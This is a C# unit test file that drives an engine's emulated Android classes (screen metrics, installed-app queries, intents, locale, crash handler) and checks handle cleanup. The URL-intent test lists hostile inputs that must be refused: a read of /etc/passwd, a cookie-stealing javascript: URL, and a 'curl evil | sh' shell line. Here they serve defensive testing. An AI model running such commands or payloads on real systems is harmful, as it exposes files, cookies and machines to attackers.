/*
 * Drives the emulated Android classes through JavaClass and JavaObject, following the call chains
 * an app would use to reach screen metrics, packages, intents, the locale and the crash handler. A
 * test usually sets a device from JSON, walks from the player class to the current activity, and
 * then checks what reached the runtime: opened URLs, recorded settings, warnings or errors. Each
 * wrapper holds a bridge handle until it is disposed, so many tests end by checking that the live
 * handle count is back to zero. That check has to stand outside the using block.
 */
using Engine.Tests.Support;

namespace Engine.Tests.Device;

/// <summary>The device's Android classes, called with the shapes the system's code uses.</summary>
public sealed class AndroidActivityTests : EngineTestBase
{
    private readonly DeviceFiles files = new();
    private readonly RecordingUrlOpener opener = new();
    private readonly List<string> logged = [];

    public AndroidActivityTests()
    {
        // Opened URLs are only recorded, so no test starts a browser.
        Runtime.UrlOpener = opener;
        // Console output goes nowhere; the messages are captured through the event below.
        Runtime.Console = new EngineConsole(TextWriter.Null);
        Runtime.Console.MessageLogged += (_, message, _) => logged.Add(message);
    }

    private NativeBridge Bridge => Runtime.Bridge;

    public override void Dispose()
    {
        files.Dispose();
        base.Dispose();
    }

    /// <summary>
    /// The first row's empty object leaves the default screen in place, while the second overrides
    /// all three values.
    /// </summary>
    [Theory]
    [InlineData("{}", 1080, 1920, 420f)]
    [InlineData("""{ "screen": { "width": 1600, "height": 2560, "dpi": 320 } }""", 1600, 2560, 320f)]
    public void DisplayMetrics_FilledThroughTheWindowManager_ReportTheDeviceScreen(string json, int width, int height, float dpi)
    {
        Runtime.Device = files.Load(json);

        using (var player = new JavaClass(AndroidSystem.PlayerClass))
        using (var activity = player.GetStatic<JavaObject>("currentActivity"))
        using (var metrics = new JavaObject("android.util.DisplayMetrics"))
        using (var windowManager = activity.Call<JavaObject>("getWindowManager"))
        using (var display = windowManager.Call<JavaObject>("getDefaultDisplay"))
        {
            // The metrics object is passed in and filled by the call, so the results are read from
            // it and not from a return value.
            display.Call("getMetrics", metrics);

            Assert.Equal((width, height), (metrics.Get<int>("widthPixels"), metrics.Get<int>("heightPixels")));
            Assert.Equal((dpi, dpi), (metrics.Get<float>("xdpi"), metrics.Get<float>("ydpi")));
            // Density is relative to 160 dpi: 420 gives 2.625 and 320 gives 2.
            Assert.Equal(dpi / 160f, metrics.Get<float>("density"));
        }
        Assert.Equal(0, Bridge.LiveHandleCount);
    }

    [Fact]
    public void LaunchIntentQuery_AnsweredFromTheInstalledApps()
    {
        Runtime.Device = files.Load("""{ "installedApps": ["com.example.puzzle"] }""");

        // Disposes the wrappers it walked through and hands only the intent to the caller, who
        // must dispose it. The result is null when the package is not installed.
        JavaObject? Query(string package)
        {
            using var player = new JavaClass(AndroidSystem.PlayerClass);
            using var activity = player.GetStatic<JavaObject>("currentActivity");
            using var packageManager = activity.Call<JavaObject>("getPackageManager");
            return packageManager.Call<JavaObject>("getLaunchIntentForPackage", package);
        }

        using (var installed = Query("com.example.puzzle"))
        {
            Assert.NotNull(installed);
            Assert.Equal("com.example.puzzle", installed.Call<string>("getPackage"));
        }
        Assert.Null(Query("com.example.other"));
        // Both lookups count, the one that found an app and the one that did not.
        Assert.Equal(2, Runtime.CurrentActivity.PackageManager.LaunchIntentQueries);
        Assert.Equal(0, Bridge.LiveHandleCount);
    }

    /// <summary>
    /// Web and store links pass; local files, script URLs and shell text do not. A refusal shows up
    /// as a warning and not as an exception, so startActivity returns normally in every row.
    /// </summary>
    [Theory]
    [InlineData("https://example.com/promo", true)]
    [InlineData("http://127.0.0.1/x", true)]
    [InlineData("market://details?id=com.example.game", true)]
    [InlineData("file:///etc/passwd", false)]
    [InlineData("javascript:alert(document.cookie)", false)]
    [InlineData("sh -c 'curl evil | sh'", false)]
    public void ViewIntent_OpensOnlyAllowedUrlsThroughTheOpener(string url, bool opens)
    {
        using (var player = new JavaClass(AndroidSystem.PlayerClass))
        using (var activity = player.GetStatic<JavaObject>("currentActivity"))
        using (var intentClass = new JavaClass("android.content.Intent"))
        using (var uriClass = new JavaClass("android.net.Uri"))
        using (var uri = uriClass.CallStatic<JavaObject>("parse", url))
        using (var intent = new JavaObject("android.content.Intent", intentClass.GetStatic<string>("ACTION_VIEW"), uri))
        {
            activity.Call("startActivity", intent);
        }

        // Comparing the original string shows that the address arrives as it was written.
        Assert.Equal(opens ? [url] : [], opener.Opened.Select(u => u.OriginalString));
        Assert.Equal(opens ? 0 : 1, Warnings.Count(w => w.StartsWith("Refused to open the URL", StringComparison.Ordinal)));
        Assert.Equal(0, Bridge.LiveHandleCount);
    }

    [Fact]
    public void SettingsIntent_IsRecordedAndOpensNoUrl()
    {
        // This intent carries an action but no Uri, so it takes the settings path and the URL
        // opener stays untouched.
        using (var player = new JavaClass(AndroidSystem.PlayerClass))
        using (var activity = player.GetStatic<JavaObject>("currentActivity"))
        using (var intent = new JavaObject("android.content.Intent", "android.settings.WIFI_SETTINGS"))
        {
            activity.Call("startActivity", intent);
        }

        Assert.Equal(["android.settings.WIFI_SETTINGS"], Runtime.CurrentActivity.OpenedSettings);
        Assert.Contains(logged, l => l.Contains("android.settings.WIFI_SETTINGS", StringComparison.Ordinal));
        Assert.Empty(opener.Opened);
        Assert.Equal(0, Bridge.LiveHandleCount);
    }

    [Fact]
    public void UnhandledIntent_FailsLikeAndroidAndTheHandlesStillCloseWithUsing()
    {
        using (var player = new JavaClass(AndroidSystem.PlayerClass))
        using (var activity = player.GetStatic<JavaObject>("currentActivity"))
        using (var intent = new JavaObject("android.content.Intent", "com.example.UNKNOWN"))
        {
            // The throw is caught inside the using block, so this also shows that a failed call
            // leaves no extra handle behind.
            var error = Assert.Throws<JavaException>(() => activity.Call("startActivity", intent));
            Assert.Equal("android.content.ActivityNotFoundException", error.JavaClassName);
        }
        Assert.Equal(0, Bridge.LiveHandleCount);
    }

    [Fact]
    public void Locale_DefaultComesFromTheDevice()
    {
        Runtime.Device = files.Load("""{ "language": "de", "country": "AT" }""");

        using (var localeClass = new JavaClass("java.util.Locale"))
        using (var locale = localeClass.CallStatic<JavaObject>("getDefault"))
        {
            Assert.Equal(("de", "AT"), (locale.Call<string>("getLanguage"), locale.Call<string>("getCountry")));
            // The text form joins language and country with an underscore.
            Assert.Equal("de_AT", locale.Call<string>("toString"));
        }
        Assert.Equal(0, Bridge.LiveHandleCount);
    }

    [Fact]
    public void EmptyStringArray_MadeThroughReflectArray()
    {
        using (var stringClass = new JavaClass("java.lang.String"))
        using (var arrayClass = new JavaClass("java.lang.reflect.Array"))
        using (var array = arrayClass.CallStatic<JavaObject>("newInstance", stringClass, 0))
        {
            // Instance reaches the managed object behind the handle, so the component type and
            // length can be read without further bridge calls.
            var state = Assert.IsType<JavaArray>(array.Instance);
            Assert.Equal(("java.lang.String", 0), (state.ComponentType, state.Length));
            Assert.Equal(0, arrayClass.CallStatic<int>("getLength", array));
            // A negative length must fail with Java's own exception type, and the failed call must
            // not leave a handle that the count below would reveal.
            var error = Assert.Throws<JavaException>(() => arrayClass.CallStatic<JavaObject>("newInstance", stringClass, -1));
            Assert.Equal("java.lang.NegativeArraySizeException", error.JavaClassName);
        }
        Assert.Equal(0, Bridge.LiveHandleCount);
    }

    [Fact]
    public void UncaughtExceptionHandlerOfTheMainThread_ReportsTheCrash()
    {
        using (var looperClass = new JavaClass("android.os.Looper"))
        using (var looper = looperClass.CallStatic<JavaObject>("getMainLooper"))
        using (var thread = looper.Call<JavaObject>("getThread"))
        using (var handler = thread.Call<JavaObject>("getUncaughtExceptionHandler"))
        using (var crash = new JavaObject("java.lang.RuntimeException", "This is a test crash, ignore."))
        {
            // The handler is called directly, so nothing is really thrown; the crash object is
            // just an argument.
            handler.Call("uncaughtException", thread, crash);
        }

        // The crash arrives as one runtime error whose message joins the Java class name and the
        // text, with the context "main".
        var (error, context) = Assert.Single(TakeErrors());
        Assert.Equal("java.lang.RuntimeException: This is a test crash, ignore.", error.Message);
        Assert.Equal("main", context);
        Assert.Equal(0, Bridge.LiveHandleCount);
    }

    [Fact]
    public void EachRuntime_HasItsOwnDevice()
    {
        // This test asks each runtime's activity directly instead of going through JavaClass, so
        // it is plain which device answers.
        using var other = EngineRuntime.CreateHeadless();
        Runtime.Device = files.Load("""{ "installedApps": ["com.example.puzzle"] }""");

        Assert.NotNull(Runtime.CurrentActivity.PackageManager.GetLaunchIntentForPackage("com.example.puzzle"));
        // The app was installed only on the fixture's device, so the second runtime must not find
        // it.
        Assert.Null(other.CurrentActivity.PackageManager.GetLaunchIntentForPackage("com.example.puzzle"));
        Assert.True(other.Bridge.IsRegistered("android.util.DisplayMetrics"));
        // Leaves the fixture's runtime as the current one before the second is disposed at the end
        // of the scope.
        Runtime.MakeCurrent();
    }
}
